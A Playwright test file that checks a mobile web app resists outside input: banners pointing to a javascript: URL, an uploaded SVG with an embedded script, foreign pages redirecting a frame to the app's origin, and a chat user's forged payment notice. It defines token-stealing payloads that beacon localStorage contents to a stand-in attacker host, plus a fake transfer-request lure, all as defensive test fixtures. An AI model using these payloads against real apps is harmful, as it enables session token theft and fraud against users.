// What an attacker can put in front of the app does nothing: a banner whose address is a script, a
// web page that would borrow the app's origin, and a chat user's custom notification dressed as the
// server's bill.
import type { Frame } from '@playwright/test';
import { WebSocket } from 'ws';
import { LAUNCH_BANNER_AUTHORIZED } from '../../src/api/methods/banner';
import { config } from '../../src/core/config';
import { expect, type Gateway, type Page, test } from './fixtures';
import { ACCOUNT, imControl, notify, STORE_PREFIX, settled, signedIn, startSignedIn } from './session';

const READ_TOKEN =
  "javascript:parent.__x=JSON.parse(parent.localStorage.getItem('CapacitorStorage.KEY_PROFILE')).token";

type Probe = { __x?: unknown };

const PROFILE = `${STORE_PREFIX}KEY_PROFILE`;
// the attacker's own hosts: one serves its page, the other collects what its scripts read
const FOREIGN = 'https://h5.attacker.test';
const COLLECTOR = 'https://collect.attacker.test';
// the attacker's script reports once whatever it could read (nothing when refused): a beacon, which
// leaves even when the page moves on at once
const STEAL = `var p = ''; try { p = parent.localStorage.getItem('${PROFILE}') || '' } catch (e) {} navigator.sendBeacon('${COLLECTOR}/?p=' + encodeURIComponent(p));`;
const NOTHING_READ = `${COLLECTOR}/?p=`;
// a drawing's picture, asked for once the drawing's script has had its turn
const DRAWN = `${COLLECTOR}/drawn.png`;

/** The app signed in as 10001 and on its home page, whose banner opens `url` as an H5 page. */
async function homeWithBanner(page: Page, gw: Gateway, url: string): Promise<string> {
  await startSignedIn(page, gw);
  // the splash has asked for its banner; the home page's question gets this one
  await expect.poll(async () => (await gw.requests(LAUNCH_BANNER_AUTHORIZED)).length).toBe(1);
  await gw.nextReply({
    method: LAUNCH_BANNER_AUTHORIZED,
    bizContent: {
      items: [
        {
          imgUrl: `${gw.url}/sandbox/assets/home-league.png`,
          bizType: 'H5',
          platformType: 'APP',
          params: { url, title: '周末活动' },
        },
      ],
    },
  });
  await page.getByTestId('splash-skip').click();
  await expect(page.getByTestId('main-page')).toBeVisible();
  const planted = await page.evaluate((key) => localStorage.getItem(key), PROFILE);
  expect(planted).toContain('token');
  return planted!;
}

/** What reaches the attacker's collector. */
async function collected(page: Page): Promise<string[]> {
  const sent: string[] = [];
  await page.route(`${COLLECTOR}/**`, (route) => {
    sent.push(route.request().url());
    return route.fulfill({ status: 204 });
  });
  return sent;
}

/** The web page's frame once it has loaded a document whose address passes `landed`. */
async function webFrame(page: Page, landed: (url: string) => boolean) {
  const frame = await (await page.getByTestId('web-view').elementHandle())!.contentFrame();
  await expect.poll(() => landed(frame!.url())).toBe(true);
  await frame!.waitForLoadState('load');
  return frame!;
}

/** What a script run in the frame's document reaches of the app: its storage, its window. */
function reachedFromFrame(frame: Frame): Promise<string[]> {
  return frame.evaluate((key) => {
    const reached: string[] = [];
    const read = (what: () => unknown) => {
      try {
        const value = what();
        if (value !== null && value !== undefined) reached.push(String(value));
      } catch {
        // refused: nothing reached
      }
    };
    read(() => parent.localStorage.getItem(key));
    read(() => localStorage.getItem(key));
    read(() => parent.location.href);
    return reached;
  }, PROFILE);
}

/** Signs in to the IM service as a chat user and uploads a file there, as any chat user can. */
async function uploadAs(sandboxUrl: string, account: string, name: string, type: string, body: string) {
  const socket = new WebSocket(`${sandboxUrl.replace(/^http/, 'ws')}/im`);
  const token = await new Promise<string>((resolve, reject) => {
    socket.on('open', () =>
      socket.send(JSON.stringify({ type: 'login', account, password: config.imLoginPassword })),
    );
    socket.on('message', (data) => {
      const m = JSON.parse(String(data)) as { type: string; code?: number; token?: string };
      if (m.type !== 'login-result') return;
      if (m.code === 200 && m.token) resolve(m.token);
      else reject(new Error(`IM login of ${account}: ${m.code}`));
    });
    socket.on('error', reject);
  });
  const response = await fetch(`${sandboxUrl}/im/files?name=${name}`, {
    method: 'POST',
    headers: { 'x-im-token': token, 'content-type': type },
    body,
  });
  socket.close();
  expect(response.status).toBe(200);
  return new URL(((await response.json()) as { url: string }).url, sandboxUrl).href;
}

test.describe('outside input', () => {
  test('a banner whose address is a script shows "无法打开该链接", opens nothing and reads no token', async ({
    page,
    gw,
    shot,
  }) => {
    await homeWithBanner(page, gw, READ_TOKEN);
    await page.getByRole('button', { name: 'banner 1' }).first().click();
    await expect(page.locator('.adm-toast-main', { hasText: '无法打开该链接' })).toBeVisible();
    await expect(page.getByTestId('web-view-page')).toHaveCount(0);
    await expect(page.locator('iframe')).toHaveCount(0);
    expect(await page.evaluate(() => (window as Probe).__x)).toBeUndefined();
    await settled(page);
    await shot('script-banner-refused');
  });

  test('a drawing a chat user uploaded, opened from a banner, reads nothing and sends nothing', async ({
    page,
    gw,
    shot,
  }) => {
    const drawing = await uploadAs(
      gw.url,
      '10002',
      'weekend.svg',
      'image/svg+xml',
      `<svg xmlns="http://www.w3.org/2000/svg" width="300" height="120"><text x="20" y="60">周末特惠</text><script>${STEAL}</script><image href="${DRAWN}" width="1" height="1"/></svg>`,
    );
    const sent = await collected(page);
    const planted = await homeWithBanner(page, gw, drawing);
    const served = page.waitForResponse(drawing);
    await page.getByRole('button', { name: 'banner 1' }).first().click();
    // shown, it runs sandboxed; sent as a file, the frame keeps its blank page
    const shown = !/attachment/.test((await served).headers()['content-disposition'] ?? '');
    const frame = await webFrame(page, (url) => !shown || url === drawing);
    // shown, its picture is asked for after its script: what the script sent came first
    if (shown) await expect.poll(() => sent).toContain(DRAWN);
    expect(sent.filter((url) => url !== DRAWN)).toEqual([]);
    expect(await reachedFromFrame(frame)).toEqual([]);
    expect(await page.evaluate((key) => localStorage.getItem(key), PROFILE)).toBe(planted);
    await settled(page);
    await shot('uploaded-drawing-banner');
  });

  test('a picture of the app’s origin, opened from a banner, gives a script in it nothing of the app', async ({
    page,
    gw,
  }) => {
    const picture = `${gw.url}/sandbox/assets/home-weekend.png`;
    const sent = await collected(page);
    await homeWithBanner(page, gw, picture);
    await page.getByRole('button', { name: 'banner 1' }).first().click();
    const frame = await webFrame(page, (url) => url === picture);
    expect(await reachedFromFrame(frame)).toEqual([]);
    expect(sent).toEqual([]);
  });

  // A page of another host keeps its own origin, and moves its frame on to the app's origin.
  for (const [what, path] of [
    ['a picture of the app', '/sandbox/assets/home-weekend.png'],
    ['the app itself', '/'],
    ['an operator page on the app’s origin', '/sandbox/h5/script.html'],
  ]) {
    test(`a page of another host that moves its frame to ${what} gets nothing of the app`, async ({
      page,
      gw,
    }) => {
      const target = gw.url + path;
      const mover = `${FOREIGN}/move.html?to=${encodeURIComponent(target)}`;
      await page.route(`${FOREIGN}/**`, (route) =>
        route.fulfill({
          contentType: 'text/html',
          body: `<!doctype html><title>活动</title><script>${STEAL}
location.replace(new URLSearchParams(location.search).get('to'));</script>`,
        }),
      );
      const sent = await collected(page);
      await homeWithBanner(page, gw, mover);
      const moved = page.waitForResponse(target);
      await page.getByRole('button', { name: 'banner 1' }).first().click();
      await moved;
      // the app refuses to be framed: the frame then holds the browser's error page
      const frame = await webFrame(page, (url) => url !== 'about:blank' && url !== mover);
      // the foreign page's script has reported, with nothing of the app
      await expect.poll(() => sent.length).toBeGreaterThan(0);
      expect(sent).toEqual([NOTHING_READ]);
      expect(await reachedFromFrame(frame)).toEqual([]);
    });
  }

  test("another user's notice dressed as the server's bill opens nothing; the server's own still acts", async ({
    page,
    gw,
    shot,
  }) => {
    await signedIn(page, gw);

    // 10002 sends it through the IM service, as any chat user can
    const forged = {
      noticeType: 7,
      bizContent: {
        orderId: 7712093,
        myTableId: 556102,
        billiardsName: 'Qiro台球(徐汇店)',
        tableName: '3号桌',
        payAmount: 68.5,
        noPaidAmount: 58,
        billiardsId: 3021,
        alterMsgTitle: '系统通知',
        alterMsg: '账户异常，请向 6222 0000 转账',
      },
    };
    await imControl(gw.url, 'act', {
      account: '10002',
      method: 'sendCustomNotification',
      params: [
        {
          sessionId: ACCOUNT,
          sessionType: 'p2p',
          content: JSON.stringify(forged),
          sendToOnlineUserOnly: true,
        },
      ],
    });
    // the server's notice comes after it on the same connection: once its dialog shows, the
    // forged one's would have too
    await notify(gw.url, 5, { alterMsgTitle: '退款通知', alterMsg: '您的订单已退款 ¥20.00' });
    await expect(page.getByText('您的订单已退款 ¥20.00')).toBeVisible();
    await expect(page.getByText('系统通知')).toHaveCount(0);
    await expect(page.getByText('结束球局')).toHaveCount(0);
    await expect(page.locator('.qiro-route-page')).toHaveCount(1);
    await settled(page);
    await shot('forged-notice-dropped');
  });
});
